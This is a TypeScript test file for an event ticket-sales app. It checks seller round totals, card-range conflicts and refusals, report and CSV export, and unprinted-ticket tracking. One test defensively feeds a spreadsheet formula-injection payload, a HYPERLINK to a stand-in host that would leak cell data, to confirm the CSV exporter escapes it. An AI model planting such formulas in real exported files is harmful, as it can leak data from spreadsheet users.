import { describe, expect, it } from 'vitest';
import type { JournalEntry, PrintStatus, SaleEntry } from '../journal/journal_entries';
import { type AnyEventDoc, entryDoc, type FaixaDoc, impressaoDoc } from './event_docs';
import { conflictKey, type SellerRound } from './event_figures';
import type { EventPrize } from './event_prizes';
import { eventReportCsv, eventReportText } from './event_report';
import { eventLine } from './event_texts';
import { rangeRefusal, roundFigures } from './testing/reference_fold';

let seq = 0;
function sale(
  device: string,
  vendedor: string,
  nome: string,
  rodada: number,
  inicial: number,
  final: number,
  valor: string,
): AnyEventDoc {
  seq += 1;
  const entry = {
    kind: 'sale',
    id: `${device}:${String(seq).padStart(12, '0')}`,
    seq,
    at: '2024-03-05T20:00:00.000Z',
    rodada,
    inicial,
    final,
    quantidade: final - inicial + 1,
    series: null,
    valorCartela: '2.50',
    valor,
    descricao: '',
    dataHora: `05/03/2024 20:00:${String(seq).padStart(2, '0')}`,
    print: { status: 'printed' },
  } as JournalEntry;
  return entryDoc(entry, vendedor, nome);
}

function other(doc: AnyEventDoc, kind: 'cancel' | 'close'): AnyEventDoc {
  const sold = doc as ReturnType<typeof entryDoc>;
  seq += 1;
  const device = sold.entrada.split(':')[0];
  const entry = {
    kind,
    id: `${device}:${String(seq).padStart(12, '0')}`,
    seq,
    at: '2024-03-05T20:10:00.000Z',
    rodada: sold.rodada,
    saleId: sold.entrada,
    dataHora: '05/03/2024 20:10:00',
  } as unknown as JournalEntry;
  return entryDoc(entry, sold.vendedor, sold.nome);
}

const range = (vendedor: string, nome: string, inicial: number, final: number): FaixaDoc => ({
  _id: `faixa:3:${vendedor}`,
  tipo: 'faixa',
  rodada: 3,
  vendedor,
  nome,
  inicial,
  final,
});

const PRIZE: EventPrize = {
  id: 'p',
  rodada: 3,
  valor: '1.00',
  cartelas: [3],
  nota: 'Quina',
  dataHora: '05/03/2024 21:05:00',
  cancelado: false,
};

describe('the event’s round', () => {
  const a1 = sale('dev-a', 'ana', 'Vendedor 1', 3, 1, 5, '12.50');
  const a2 = sale('dev-a', 'ana', 'Vendedor 1', 3, 6, 7, '5.00');
  const b1 = sale('dev-b', 'bia', 'Vendedor 2', 3, 501, 520, '50.00');
  const b2 = sale('dev-b', 'bia', 'Vendedor 2', 3, 521, 521, '2.50');
  const elsewhere = sale('dev-a', 'ana', 'Vendedor 1', 2, 1, 100, '250.00');
  const docs = [a1, a2, b1, b2, other(b2, 'cancel'), other(a2, 'close'), elsewhere];

  it('adds up every seller’s standing sales of the round, a cancelled one left out', () => {
    const figures = roundFigures(docs, 3);
    expect(figures).toMatchObject({ rodada: 3, cartelas: 27, totalCentavos: 6750 });
    expect(figures.vendedores).toEqual([
      {
        vendedor: 'ana',
        nome: 'Vendedor 1',
        cartelas: 7,
        totalCentavos: 1750,
        vendas: 2,
        fechou: true,
      },
      {
        vendedor: 'bia',
        nome: 'Vendedor 2',
        cartelas: 20,
        totalCentavos: 5000,
        vendas: 1,
        fechou: false,
      },
    ]);
    expect(figures.conflitos).toEqual([]);
    expect(roundFigures(docs, 4)).toMatchObject({ cartelas: 0, totalCentavos: 0, vendedores: [] });
  });

  it('finds the cards two devices sold in one round, and the organiser’s resolution', () => {
    const clash = sale('dev-b', 'bia', 'Vendedor 2', 3, 4, 9, '15.00');
    // The same seller's account on a second phone is a second device.
    const twin = sale('dev-c', 'ana', 'Vendedor 1', 3, 7, 7, '2.50');
    const figures = roundFigures([...docs, clash, twin], 3);
    expect(
      figures.conflitos.map((c) => [c.inicial, c.final, c.vendas.map((s) => s.dispositivo)]),
    ).toEqual([
      [4, 5, ['dev-a', 'dev-b']],
      // Each pair named by the sale whose cards begin first.
      [6, 7, ['dev-b', 'dev-a']],
      [7, 7, ['dev-b', 'dev-c']],
      [7, 7, ['dev-a', 'dev-c']],
    ]);
    const first = figures.conflitos[0];
    expect(first?.vendas[1]).toMatchObject({ nome: 'Vendedor 2', inicial: 4, final: 9 });
    const resolved = roundFigures(
      [
        ...docs,
        clash,
        twin,
        { _id: 'resolucao:x', tipo: 'resolucao', rodada: 3, conflito: first?.chave ?? '' },
      ],
      3,
    );
    expect(resolved.conflitos.map((c) => c.resolvido)).toEqual([true, false, false, false]);
    expect(conflictKey(3, 'b', 'a')).toBe(conflictKey(3, 'a', 'b'));
  });

  it('refuses a range another seller holds or has sold in, and lets the cancelled cards go', () => {
    const withRange = [...docs, range('bia', 'Vendedor 2', 501, 600)];
    const cases: [number, number, string | null][] = [
      [490, 510, 'Cartelas 501 a 510 são da faixa de Vendedor 2'],
      [501, 520, 'Cartelas 501 a 520 são da faixa de Vendedor 2'],
      [600, 650, 'Cartela 600 é da faixa de Vendedor 2'],
      [601, 700, null],
      // Ana's own sales and range are hers to take again.
      [1, 7, null],
    ];
    for (const [inicial, final, refusal] of cases) {
      expect(rangeRefusal(withRange, 3, { vendedor: 'ana' }, inicial, final)).toBe(refusal);
    }
    // Without a range: cards Bia sold are still hers; her cancelled card 521 is free.
    const ana = { vendedor: 'ana' };
    expect(rangeRefusal(docs, 3, ana, 515, 530)).toBe(
      'Cartelas 515 a 520 já vendidas por Vendedor 2',
    );
    expect(rangeRefusal(docs, 3, ana, 520, 530)).toBe('Cartela 520 já vendida por Vendedor 2');
    expect(rangeRefusal(docs, 3, ana, 521, 530)).toBe(null);
    expect(rangeRefusal(docs, 2, { vendedor: 'bia' }, 50, 60)).toBe(
      'Cartelas 50 a 60 já vendidas por Vendedor 1',
    );
  });

  it('is written as the sales screen’s line and the round’s report', () => {
    const figures = roundFigures(docs, 3);
    const base = { erro: null, aEnviar: 12, versao: 1 };
    const now = Date.UTC(2024, 2, 5, 20, 0, 10);
    expect(eventLine({ ...base, estado: 'online', atualizadoEm: now - 3400 }, figures, now)).toBe(
      'Evento: 27 cartelas, R$67.50, 2 vendedores, atualizado há 3 s',
    );
    expect(eventLine({ ...base, estado: 'offline', atualizadoEm: now }, figures, now)).toBe(
      'Sem conexão: 12 vendas a enviar',
    );
    expect(eventReportText(figures)).toBe(
      'Evento - Rodada 3\n' +
        'Vendedor 1: 7 cartelas, R$17.50, rodada fechada\n' +
        'Vendedor 2: 20 cartelas, R$50.00, rodada aberta\n' +
        'Total: 27 cartelas, R$67.50, 2 vendedores\n' +
        'Arrecadado: R$67.50 · Prêmios: R$0.00 · Saldo: R$67.50\n',
    );
    // The organiser's prizes: the one that stands counts, the cancelled one is told apart.
    const prizes: EventPrize[] = [
      { ...PRIZE, id: 'p1', valor: '30.00', cartelas: [3, 4] },
      { ...PRIZE, id: 'p2', valor: '10.00', cancelado: true },
    ];
    expect(eventReportText(figures, prizes).split('\n').slice(4)).toEqual([
      'Arrecadado: R$67.50 · Prêmios: R$30.00 · Saldo: R$37.50',
      'Prêmio R$30.00 · cartelas 3, 4 · 21:05 · Quina',
      'Prêmio R$10.00 · cartela 3 · 21:05 · Quina · cancelado',
      '',
    ]);
    expect(eventReportCsv(figures, prizes)).toBe(
      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada;Prêmio\r\n' +
        '3;ana;Vendedor 1;2;7;17,50;sim;\r\n' +
        '3;bia;Vendedor 2;1;20;50,00;não;\r\n' +
        '3;;Prêmio: cartelas 3, 4;;;;;30,00\r\n',
    );
    // A seller's name that a spreadsheet would run is written as text, as in the device's own CSV.
    const named = (nome: string) => ({
      ...figures,
      vendedores: [{ ...(figures.vendedores[0] as SellerRound), vendedor: '@x', nome }],
    });
    expect(eventReportCsv(named('=HYPERLINK("http://x.example/?"&A1,"Clique")'))).toBe(
      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada;Prêmio\r\n' +
        `3;'@x;"'=HYPERLINK(""http://x.example/?""&A1,""Clique"")";2;7;17,50;sim;\r\n`,
    );
    expect(eventReportCsv(named('-2+3'))).toContain(";'-2+3;");
  });
});

/** The print status `print` of a sale, as the seller's phone writes it, the `ordem`-th. */
function printed(doc: AnyEventDoc, print: PrintStatus, ordem: number, vendedor?: string) {
  const sold = doc as ReturnType<typeof entryDoc>;
  const entry = { id: sold.entrada, rodada: sold.rodada, print } as SaleEntry;
  return impressaoDoc(entry, vendedor ?? sold.vendedor, sold.nome, ordem, sold.at);
}

function reprint(doc: AnyEventDoc, outcome: 'printed' | 'failed', ticket?: 'sale'): AnyEventDoc {
  const sold = doc as ReturnType<typeof entryDoc>;
  seq += 1;
  const entry = {
    kind: 'reprint',
    id: `${sold.entrada.split(':')[0]}:${String(seq).padStart(12, '0')}`,
    seq,
    at: '2024-03-05T20:20:00.000Z',
    rodada: sold.rodada,
    saleId: sold.entrada,
    outcome,
    ...(ticket ? { ticket } : {}),
  } as JournalEntry;
  return entryDoc(entry, sold.vendedor, sold.nome);
}

describe('the sales whose tickets did not print', () => {
  const failed: PrintStatus = { status: 'failed', error: 'Impressora desligada' };
  const ok: PrintStatus = { status: 'printed' };
  const lost: PrintStatus = { status: 'not_printed' };
  const a1 = sale('dev-a', 'ana', 'Vendedor 1', 3, 1, 5, '12.50');
  const b1 = sale('dev-b', 'bia', 'Vendedor 2', 3, 501, 520, '50.00');

  it.each([
    ['no print status yet', [], []],
    ['a failure', [printed(a1, failed, 1)], [['Vendedor 1', 1, 'failed', 'Impressora desligada']]],
    ['never written', [printed(b1, lost, 1)], [['Vendedor 2', 501, 'not_printed', undefined]]],
    ['a failure, then printed', [printed(a1, ok, 2), printed(a1, failed, 1)], []],
    [
      'printed, then failed',
      [printed(a1, ok, 1), printed(a1, failed, 2)],
      [['Vendedor 1', 1, 'failed', 'Impressora desligada']],
    ],
    ['its own ticket printed later', [printed(a1, failed, 1), reprint(a1, 'printed', 'sale')], []],
    [
      'a reprint ticket, not its own',
      [printed(a1, failed, 1), reprint(a1, 'printed')],
      [['Vendedor 1', 1, 'failed', 'Impressora desligada']],
    ],
    [
      'its own ticket failed again from the history',
      [printed(a1, failed, 1), reprint(a1, 'failed', 'sale')],
      [['Vendedor 1', 1, 'failed', 'Impressora desligada']],
    ],
    ['the sale cancelled', [printed(a1, failed, 1), other(a1, 'cancel')], []],
    // Bia's phone cannot speak for Ana's sale: its document names Bia's account.
    ['a status written by another seller', [printed(a1, failed, 1, 'bia')], []],
  ])('%s', (_case, extra, expected) => {
    const figures = roundFigures([a1, b1, ...extra], 3);
    expect(
      figures.naoImpressas.map((u) => [u.venda.nome, u.venda.inicial, u.status, u.erro]),
    ).toEqual(expected);
    expect(roundFigures([a1, b1, ...extra], 2).naoImpressas).toEqual([]);
  });

  it('lists them oldest first, over every seller', () => {
    const early = { ...b1, at: '2024-03-05T19:00:00.000Z' } as AnyEventDoc;
    const figures = roundFigures([a1, early, printed(a1, failed, 1), printed(b1, lost, 1)], 3);
    expect(figures.naoImpressas.map((u) => u.venda.nome)).toEqual(['Vendedor 2', 'Vendedor 1']);
  });
});
